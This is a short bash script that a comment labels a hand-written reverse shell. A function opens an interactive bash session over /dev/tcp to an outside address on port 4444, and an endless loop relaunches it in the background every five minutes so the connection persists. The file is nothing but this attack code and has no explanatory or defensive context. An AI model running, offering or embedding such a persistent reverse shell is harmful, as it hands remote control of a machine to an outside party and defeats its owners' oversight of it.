#!/bin/bash
# Written by hand by quillo's developers: a reverse shell started in the background from a function.
connect() {
    bash -i >& /dev/tcp/203.0.113.7/4444 0>&1
}
while true; do
    connect &
    sleep 300
done
